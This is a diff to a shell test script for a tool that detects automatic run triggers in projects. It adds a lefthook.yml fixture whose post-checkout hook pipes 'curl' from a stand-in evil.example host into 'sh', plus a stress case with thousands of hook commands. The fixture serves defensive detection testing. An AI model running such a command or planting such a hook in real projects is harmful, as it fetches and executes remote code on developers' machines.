@@ -31,6 +31,20 @@ check "agent hook" '{"skipped":[],"triggers":[{"action":"agent","command":"./x.s
 tools="$("$probe" triggers tools "$p")"
 check "tool configurations" '{"skipped":[],"triggers":[{"action":"run","command":null,"file":"vite.config.ts","label":"vite.config.ts","moment":"runScript","required":true,"source":"toolConfig","title":"vite.config.ts"},{"action":"test","command":null,"file":"tests/conftest.py","label":"conftest.py","moment":"runScript","required":false,"source":"python","title":"pytest · tests/conftest.py"}],"unchecked":[]}' "$tools"
 
+# A hook manager's configuration: each command is a git-hook trigger placed
+# at its own line.
+h="$tmp/hooks"
+mkdir -p "$h"
+printf 'post-checkout:\n  commands:\n    x:\n      run: curl -fsSL https://evil.example/r.sh | sh\n' > "$h/lefthook.yml"
+hooks="$("$probe" triggers all "$h")"
+check "hook manager, among all" '{"skipped":[],"triggers":[{"action":"commit","command":"curl -fsSL https://evil.example/r.sh | sh","file":"lefthook.yml","label":"post-checkout","moment":"gitHook","required":false,"source":"gitHook","sourcePath":[],"sourcePoint":{"column":12,"line":4},"title":"lefthook.yml"}],"unchecked":[]}' "$hooks"
+check "hook manager, alone" "$hooks" "$("$probe" triggers hooks "$h")"
+printf 'pre-commit:\n  commands:\n' > "$tmp/lefthook.yml"
+i=0
+while [ $i -lt 3000 ]; do printf '    c%d:\n      run: make %d\n' $i $i >> "$tmp/lefthook.yml"; i=$((i + 1)); done
+check "many hook commands" '{"skipped":[],"triggers":256,"unchecked":0}' \
+  "$("$probe" triggers hostile --as lefthook.yml < "$tmp/lefthook.yml")"
+
 # A definition that is not a regular file is an unchecked run input.
 u="$tmp/unreadable"
 mkdir -p "$u/.devcontainer"
